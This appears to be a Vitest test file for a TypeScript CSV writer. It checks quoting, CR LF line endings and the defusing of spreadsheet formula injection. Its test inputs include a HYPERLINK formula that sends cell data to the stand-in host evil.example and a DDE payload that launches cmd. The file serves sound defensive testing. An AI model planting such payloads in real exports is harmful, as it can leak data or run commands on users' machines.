/*
 * Compares whole output strings, so separators, quoting and line ends are all fixed character by
 * character.
 */
import { describe, expect, it } from 'vitest';
import { toCsv } from './csv';

describe('CSV text', () => {
  it('quotes only the fields that need it and ends every line with CR LF', () => {
    // The null amount leaves an empty field, which is why the last line ends in a comma.
    expect(
      toCsv([
        ['Order No', 'Items', 'Amount'],
        [100_001, 'Shirt; "Kurta", blue', 1500],
        [100_002, 'two\nlines', null],
      ]),
    ).toBe('Order No,Items,Amount\r\n100001,"Shirt; ""Kurta"", blue",1500\r\n100002,"two\nlines",\r\n');
  });

  it.each([
    [
      '=',
      '=HYPERLINK("http://evil.example/?d="&A2,"Click")',
      '"\'=HYPERLINK(""http://evil.example/?d=""&A2,""Click"")"',
    ],
    ['+', "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"],
    ['-', '-2+3', "'-2+3"],
    ['@', '@SUM(1,2)', '"\'@SUM(1,2)"'],
    ['a tab', '\t=1+1', "'\t=1+1"],
    ['a carriage return', '\r=1+1', '"\'\r=1+1"'],
    ['a line feed after a formula start', '=1\n2', '"\'=1\n2"'],
  ])('writes a text starting with %s as text, not as a formula', (_name, cell, field) => {
    // The apostrophe goes in before quoting, so it stands inside the quotes. A tab alone does not
    // call for quotes, a carriage return does.
    expect(toCsv([[cell]])).toBe(`${field}\r\n`);
  });

  it('keeps negative numbers and texts with a formula sign inside as they are', () => {
    // -1500 passes unchanged because it is a number; the text "-1500" would get an apostrophe.
    expect(toCsv([[-1500, 'A-1', 'a=b', 'x@y']])).toBe('-1500,A-1,a=b,x@y\r\n');
  });
});
